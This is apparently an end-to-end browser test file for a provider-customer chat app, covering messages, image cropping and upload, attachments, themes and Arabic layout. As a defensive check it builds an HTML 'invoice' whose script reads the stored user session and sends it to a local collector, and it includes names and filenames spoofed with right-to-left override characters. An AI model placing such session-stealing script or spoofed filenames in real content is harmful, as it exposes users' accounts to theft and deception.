// Chat in the browser against the simulator: a customer's message reaches the list with its dot
// and the tab badge; the provider reads it, answers with a text and a cropped picture (through the
// file chooser, the crop screen and the upload's progress), opens the customer's document and a
// picture full screen; a customer's web page arrives as a download from storage's own origin,
// where its script cannot reach the app's session; then the same conversation in the light theme
// and in Arabic.
import { readFileSync } from 'node:fs';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import path from 'node:path';

import type { Download, Locator, Page } from 'playwright-core';

import { en, signInAsDemo, waitForMainScreen } from './support/app_flows';
import { control } from './support/control_api';
import { eventually } from './support/eventually';
import { repositoryRoot } from './support/paths';
import { saveScreenshot } from './support/screenshots';
import { appSessions } from './support/sessions';
import { text } from './support/texts';

jest.setTimeout(180_000);

const sessions = appSessions();
const PRIYA = 2;
const picturePath = path.join(repositoryRoot, 'assets', 'images', 'logo.png');

interface SimMessage {
  senderId: string;
  body?: string;
  attachment?: { type: string; url: string };
}

const conversation = async () => (await control('GET', `chat/messages?customer_id=${PRIYA}`)) as SimMessage[];
const fromProvider = async () => (await conversation()).filter((m) => m.senderId.endsWith('provider'));

const chatsTab = (page: Page) => page.getByRole('tab', { name: en('chats') });
const priyaRow = (page: Page) => page.getByRole('button', { name: 'Priya Sharma' });

/**
 * Where a customer's page would send what it took: every request that arrives is kept. The page
 * names the app's origin and the session it read, so a page that ran as the app's is seen.
 */
async function startThief(): Promise<{
  address: string;
  taken: URLSearchParams[];
  firstReport: Promise<void>;
  close(): Promise<void>;
}> {
  const taken: URLSearchParams[] = [];
  let reported = () => {};
  const firstReport = new Promise<void>((resolve) => (reported = resolve));
  const server = createServer((req, res) => {
    taken.push(new URL(req.url ?? '/', 'http://thief.invalid').searchParams);
    reported();
    res.writeHead(204, { 'Access-Control-Allow-Origin': '*' }).end();
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return {
    address: `http://127.0.0.1:${port}/`,
    taken,
    firstReport,
    close: () =>
      new Promise((resolve) => {
        server.closeAllConnections();
        server.close(() => resolve());
      }),
  };
}

const stealingPage = (report: string) =>
  `<!doctype html><title>Invoice</title><script>
    const taken = { origin: location.origin, user: String(localStorage.getItem('key_user')) };
    fetch(${JSON.stringify(report)} + '?' + new URLSearchParams(taken), { mode: 'no-cors' });
  </script><p>Invoice paid</p>`;

/** The download that `open` starts, in the page or in the tab it opens; fails when none starts. */
async function downloadFrom(page: Page, open: () => Promise<void>): Promise<Download> {
  let timer: NodeJS.Timeout | undefined;
  const download = new Promise<Download>((resolve, reject) => {
    page.once('download', resolve);
    page.context().once('page', (tab) => tab.once('download', resolve));
    timer = setTimeout(() => reject(new Error('no download started')), 20_000);
  });
  await open();
  return download.finally(() => clearTimeout(timer));
}

let cleanUps: (() => Promise<void>)[] = [];
const afterThisTest = (cleanUp: () => Promise<void>) => cleanUps.push(cleanUp);
afterEach(async () => {
  await Promise.all(cleanUps.map((cleanUp) => cleanUp()));
  cleanUps = [];
});

/** Signed in, with the one-time invitation already seen, so no dialog comes over the flow. */
async function signedIn(): Promise<Page> {
  const session = await sessions.open();
  await signInAsDemo(session);
  const { page } = session;
  await page.evaluate(() => localStorage.setItem('key_buy_this_app_shown', 'true'));
  await page.reload();
  await waitForMainScreen(page);
  return page;
}

/** Nothing of the screen sticks out sideways, which would let the page scroll along the line. */
const pageOverflow = (page: Page) =>
  page.evaluate(() => document.documentElement.scrollWidth - document.documentElement.clientWidth);

async function openPriya(page: Page): Promise<void> {
  await chatsTab(page).click();
  await priyaRow(page).click();
  await page.getByPlaceholder(en('write_your_message')).waitFor();
}

test('a customer message shows with its dot and badge, is read, and the provider answers with text and a cropped picture', async () => {
  const page = await signedIn();
  await control('POST', 'chat/messages', { customer_id: PRIYA, body: 'Is 10 am fine?' });

  await chatsTab(page).click();
  await priyaRow(page).waitFor();
  expect(await priyaRow(page).getByTestId('unread-dot').count()).toBe(1);
  expect(await chatsTab(page).getByText('1', { exact: true }).count()).toBe(1);
  await saveScreenshot(page, 'chat_list_unread');

  await priyaRow(page).click();
  await page.getByText('Is 10 am fine?', { exact: true }).last().waitFor();
  await page
    .getByRole('button', { name: en('back') })
    .first()
    .click();
  await priyaRow(page).waitFor();
  expect(await eventually(() => priyaRow(page).getByTestId('unread-dot').count(), 0)).toBe(0);
  expect(await eventually(() => chatsTab(page).getByText('1', { exact: true }).count(), 0)).toBe(0);

  await priyaRow(page).click();
  const field = page.getByPlaceholder(en('write_your_message'));
  await field.fill('Yes, see you then');
  await page.getByTestId('send-button').click();
  await page.getByText('Yes, see you then', { exact: true }).last().waitFor();
  const lastSent = async () => (await fromProvider()).at(-1)?.body;
  expect(await eventually(lastSent, 'Yes, see you then')).toBe('Yes, see you then');

  // The upload is held back a little, so that its progress dialog can be seen.
  await page.route('**/v0/b/**', async (route) => {
    await new Promise((resolve) => setTimeout(resolve, 1500));
    await route.continue();
  });
  await page.getByTestId('attach-button').click();
  await page.getByRole('menuitem', { name: en('photo') }).click();
  const chooser = page.waitForEvent('filechooser');
  await page.getByRole('button', { name: en('image_pic_gallery') }).click();
  await (await chooser).setFiles(picturePath);
  await page.getByText(en('adjust_image')).waitFor();
  const frame = page.getByTestId('crop-frame');
  await frame.waitFor();
  const handle = await page.getByTestId('crop-handle-bottomEnd').boundingBox();
  if (handle === null) throw new Error('no crop handle on screen');
  await page.mouse.move(handle.x + handle.width / 2, handle.y + handle.height / 2);
  await page.mouse.down();
  await page.mouse.move(handle.x - 40, handle.y - 60, { steps: 5 });
  await page.mouse.up();
  await saveScreenshot(page, 'crop_screen');
  await page.getByRole('button', { name: en('done') }).click();
  await page.getByText(en('uploading')).waitFor();
  await saveScreenshot(page, 'upload_progress');
  await page.getByText(en('uploading')).waitFor({ state: 'detached', timeout: 20_000 });

  const imageUrl = async () =>
    (await fromProvider()).find((m) => m.attachment?.type === 'image')?.attachment?.url ?? '';
  await eventually(async () => (await imageUrl()) !== '', true, 15_000);
  const picture = await imageUrl();
  expect(picture).toMatch(/\/o\/files%2Fchat_doc_\d+provider_\d+\?alt=media&token=/);
  const served = await fetch(picture);
  expect(served.status).toBe(200);
  // The crop made a new picture of the part chosen, not the file as picked.
  const bytes = Buffer.from(await served.arrayBuffer());
  expect(bytes.length).toBeGreaterThan(0);
  expect(bytes.equals(readFileSync(picturePath))).toBe(false);
});

test('a customer document opens through the URL handler, a web page only downloads from storage, a picture opens full screen; light theme and Arabic', async () => {
  const page = await signedIn();
  const thief = await startThief();
  afterThisTest(() => thief.close());
  const { url: pictureUrl } = (await control('POST', 'attachments', {
    file_name: 'tap.png',
    content_base64: readFileSync(picturePath).toString('base64'),
  })) as { url: string };
  const { url: documentUrl } = (await control('POST', 'attachments', {
    file_name: 'quote.pdf',
    content_base64: Buffer.from('%PDF-1.4 quote').toString('base64'),
  })) as { url: string };
  await control('POST', 'chat/messages', { customer_id: PRIYA, attachment: { type: 'image', url: pictureUrl } });
  await control('POST', 'chat/messages', { customer_id: PRIYA, attachment: { type: 'document', url: documentUrl } });
  const { url: pageUrl } = (await control('POST', 'attachments', {
    file_name: 'invoice.html',
    content_type: 'text/html',
    content_base64: Buffer.from(stealingPage(thief.address)).toString('base64'),
  })) as { url: string };
  await control('POST', 'chat/messages', { customer_id: PRIYA, attachment: { type: 'video', url: pageUrl } });
  await control('POST', 'chat/messages', { customer_id: PRIYA, body: 'Here is the quote' });

  await openPriya(page);
  await page.getByText('Here is the quote', { exact: true }).last().waitFor();
  expect(await pageOverflow(page)).toBe(0);
  await saveScreenshot(page, 'chat_conversation_dark');

  // Storage hands every file but a picture over as a download, in the tab the URL handler opened.
  const documentFile = await downloadFrom(page, () =>
    page.getByRole('button', { name: en('attachment_type_document') }).click(),
  );
  expect(documentFile.url()).toBe(documentUrl);

  // A customer's "video" that is a web page comes from storage's origin, not the app's, and the
  // browser saves it rather than showing it: its script never runs. Had it run as the app's page, it would have reported the
  // session before its download could be seen.
  expect(new URL(pageUrl).origin).not.toBe(new URL(page.url()).origin);
  const outcome = await Promise.race([
    downloadFrom(page, () => page.getByRole('button', { name: en('attachment_type_video') }).click()).then(
      (download) => `downloaded ${download.suggestedFilename()}`,
    ),
    thief.firstReport.then(() => 'ran'),
  ]);
  const storedName = decodeURIComponent(new URL(pageUrl).pathname).split('/').at(-1);
  expect({ outcome, taken: thief.taken.map(String) }).toEqual({ outcome: `downloaded ${storedName}`, taken: [] });

  await page.getByRole('button', { name: en('attachment_type_image') }).click();
  await page.getByTestId('full-screen-image').waitFor();
  await saveScreenshot(page, 'chat_full_screen_image');
  await page.keyboard.press('Escape');

  for (const [key, value, name, language] of [
    ['key_cur_theme', 'theme_light', 'chat_conversation_light', 'en'],
    ['key_cur_lang', 'ar', 'chat_conversation_arabic', 'ar'],
  ] as const) {
    await page.evaluate((entry) => localStorage.setItem(entry.key, entry.value), { key, value });
    await page.reload();
    await page.getByRole('tab', { name: text(language, 'chats') }).click();
    await priyaRow(page).click();
    await page.getByText('Here is the quote', { exact: true }).last().waitFor();
    expect(await pageOverflow(page)).toBe(0);
    await saveScreenshot(page, name);
  }
  // In Arabic the provider's own messages sit at the left (the end side).
  expect(await page.evaluate(() => document.documentElement.dir)).toBe('rtl');
});

// Customers who name themselves to mislead: each row shows the name without the characters
// that force an order or take no room, in a direction island of its own, and so does the
// message text. The row is found by the name as it reads.
const lyingNames: [string, number, string, string][] = [
  ['an override that turns the name round', 2, 'Priya \u202Eamrahs', 'Priya amrahs'],
  ['zero-width characters inside', 3, 'Pri\u200Bya Sha\u200Drma\u2060', 'Priya Sharma'],
  ['an isolate left open and direction marks', 4, 'Sara \u2067Thomas\u200F', 'Sara Thomas'],
];

test('names and messages that lie about their order or hide characters show as they read, each in its own island', async () => {
  const page = await signedIn();
  for (const [, customerId, name] of lyingNames) {
    await control('POST', 'customers/name', { customer_id: customerId, name });
    await control('POST', 'chat/messages', {
      customer_id: customerId,
      body: `Invoice \u202Efdp.exe paid ${customerId}`,
    });
  }
  await chatsTab(page).click();
  // On the web an island is an element that names its direction: the browser isolates it.
  const islandOf = (row: Locator, text: string) =>
    row
      .getByText(text, { exact: true })
      .evaluate((element) => `${element.getAttribute('dir')} ${getComputedStyle(element).unicodeBidi}`);
  const seen: [string, string, string, boolean][] = [];
  for (const [what, customerId, , shown] of lyingNames) {
    // A row is named by the customer first, then what it shows.
    const row = page.getByRole('button', { name: new RegExp(`^${shown},`) });
    await row.waitFor();
    const message = `Invoice fdp.exe paid ${customerId}`;
    // Nothing in the row forces an order or hides a character.
    const controls = /[\u202A-\u202E\u2066-\u2069\u200B-\u200F\u2060]/.test((await row.textContent()) ?? '');
    seen.push([what, await islandOf(row, shown), await islandOf(row, message), controls]);
  }
  expect(seen).toEqual(lyingNames.map(([what]) => [what, 'auto isolate', 'auto isolate', false]));
  await saveScreenshot(page, 'chat_list_lying_names');
});
